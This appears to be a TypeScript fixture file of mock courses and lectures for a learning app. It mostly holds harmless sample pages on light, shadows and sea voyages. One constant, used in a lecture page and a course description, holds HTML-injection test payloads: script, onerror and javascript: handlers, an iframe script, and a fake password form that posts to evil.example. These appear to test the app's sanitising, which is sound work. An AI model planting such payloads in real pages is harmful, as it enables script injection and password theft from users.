/** Courses and lectures are the same for all users. `learners.ts` has the users' posts and notes. */
export interface Lecture {
  id: number;
  name: string;
  /** The ids of the lectures that contain this one, from the top. */
  ancestors: number[];
  children: Lecture[];
  nature: 'lecture' | 'quiz';
  /** HTML. Without a page, the service sends only the message. */
  page?: string;
  message?: string;
  /**
   * How the download of the video behaves. "replaced": the video gets a new hash every three minutes.
   * "missing": the file doesn't exist. "no address": the reply contains a text instead of an address.
   * Without this field, the app offers no download.
   */
  video?: 'normal' | 'slow' | 'replaced' | 'missing' | 'no address';
}

export interface Course {
  id: number;
  name: string;
  code?: string;
  type: 'progressive' | 'collateral';
  discussion: 'enable' | 'disable';
  description: string | null;
  topics: Lecture[];
}

type Sample = Partial<Pick<Lecture, 'nature' | 'page' | 'message' | 'video'>> & {
  name: string;
  children?: Sample[];
};

const TABLE = `<table><tr><th>Material</th><th>Speed of light</th></tr>
<tr><td>Air</td><td>299 700 km/s</td></tr><tr><td>Water</td><td>225 000 km/s</td></tr>
<tr><td>Glass</td><td>200 000 km/s</td></tr></table>`;

const HOSTILE = `<script>document.title = 'taken'</script><img src="x" onerror="document.title = 'taken'">
<style>ion-header, ion-footer { display: none !important }</style>
<a href="javascript:document.title = 'taken'">Win a prize</a>
<form action="https://evil.example"><input name="password" placeholder="Your password"></form>
<iframe srcdoc="<script>top.document.title = 'taken'</script>"></iframe>`;

/** A page with a table of contents, a formula, a drawing and its own colours. */
const SHADOWS = `<style>:root { --shade: #dfe8ea } body { background: var(--shade) }</style>
<h1>Shadows</h1><ol><li><a href="#length">How long they are</a></li><li><a href="#moon">The moon's</a></li></ol>
${'<p>Each thing that light does not go through has one.</p>'.repeat(40)}
<h2 id="length">How long they are</h2><p>The height is <math><mfrac><mi>s</mi><mn>2</mn></mfrac></math>, half of it.</p>
<svg viewBox="0 0 200 80" width="200"><a href="https://light.example/stick"><rect width="200" height="80" fill="#0b5c6b"/>
<text x="20" y="45" fill="white">A stick and its shadow</text></a></svg>
${'<p>It changes through the day.</p>'.repeat(20)}<h2 id="moon">The moon's</h2><p>It falls on the sea.</p>`;

const LIGHT: Sample[] = [
  {
    name: 'How light travels',
    children: [
      {
        name: 'What light is',
        video: 'normal',
        page: `<h1>What light is</h1><p>Light is the fastest thing there is. It needs <b>eight minutes</b>
          from the sun to your window.</p><img src="/local/assets/photos/3.svg" alt="A sunny morning">${TABLE}
          <p>More about it on <a href="https://light.example/speed">the pages of the museum</a>.</p>`,
      },
      {
        name: 'In straight lines',
        video: 'slow',
        page: '<h1>In straight lines</h1><p>A ray goes straight on until something stands in its way.</p>',
        children: [
          {
            name: 'The pinhole camera, and why all people in it stand on their heads',
            video: 'replaced',
            page: `<h1>The pinhole camera</h1><ol>${'<li>Take a box, some foil and a needle. Make the hole small and round, and hold the box still.</li>'.repeat(30)}</ol>`,
          },
        ],
      },
      { name: 'Test yourself', nature: 'quiz' },
    ],
  },
  {
    name: 'Colours',
    children: [
      { name: 'The rainbow', video: 'missing', page: `<h1>The rainbow</h1>${HOSTILE}` },
      {
        name: 'Paints',
        video: 'no address',
        page: '<h1>Paints</h1><img src="../pictures/5.svg" alt="A box of paints"><p>Blue and yellow make green.</p>',
      },
      { name: 'The eye', message: 'This lecture opens next week.' },
      { name: 'Shadows', page: SHADOWS },
      { name: 'الظل', page: '<h1>الظل</h1><p>لكل جسم ظل. طوله 2 متر (Light).</p>' },
    ],
  },
  { name: 'Telescopes' },
];

const SEA: Sample[] = Array.from({ length: 10 }, (_, topic) => ({
  name: `Voyage ${topic + 1}`,
  children: Array.from({ length: 10 }, (_, day) => ({
    name: `Day ${day + 1} of voyage ${topic + 1}`,
    page: `<h1>Day ${day + 1}</h1>${'<p>The wind came from the west, the sea was calm, and the cook made soup again.</p>'.repeat(day === 0 ? 2000 : 5)}`,
    children: ['Morning', 'Evening'].map((name) => ({ name, page: `<p>${name} at sea.</p>` })),
  })),
}));

export const courses: Course[] = [
  {
    id: 11,
    name: 'Light and shadow',
    code: 'phy-8',
    type: 'progressive',
    discussion: 'enable',
    description: `<p>Where <b>light</b> comes from and what it does. See <a href="https://light.example">the museum</a>, and <a href="lists/experiments">what we shall try</a>.</p>${HOSTILE}`,
    topics: createLectures(LIGHT, 1100),
  },
  {
    id: 12,
    name: 'Cooking with numbers: a course for everybody who thinks that fractions are good for nothing',
    type: 'collateral',
    discussion: 'disable',
    description: null,
    topics: createLectures(
      [
        {
          name: 'Cakes',
          children: [
            { name: 'Half a cake', page: '<p>Cut it in the middle.</p>' },
            { name: 'A third', page: '<p>Now it gets difficult.</p>' },
          ],
        },
      ],
      1200,
    ),
  },
  {
    id: 13,
    name: 'Chess club',
    code: 'chess',
    type: 'collateral',
    discussion: 'enable',
    description: '<p>Bring a friend.</p>',
    topics: [],
  },
  {
    id: 14,
    name: 'Around the world',
    code: 'geo-3',
    type: 'collateral',
    discussion: 'enable',
    description: null,
    topics: createLectures(SEA, 1400),
  },
];

/** Adds the ids and the ancestors to the lectures. */
function createLectures(samples: Sample[], firstId: number): Lecture[] {
  let id = firstId;
  const create = (all: Sample[], ancestors: number[]): Lecture[] =>
    all.map(({ children = [], ...sample }) => {
      const lectureId = id++;
      return {
        nature: 'lecture',
        ...sample,
        id: lectureId,
        ancestors,
        children: create(children, [...ancestors, lectureId]),
      };
    });
  return create(samples, []);
}

export const withDescendants = (lectures: Lecture[]): Lecture[] =>
  lectures.flatMap((lecture) => [lecture, ...withDescendants(lecture.children)]);
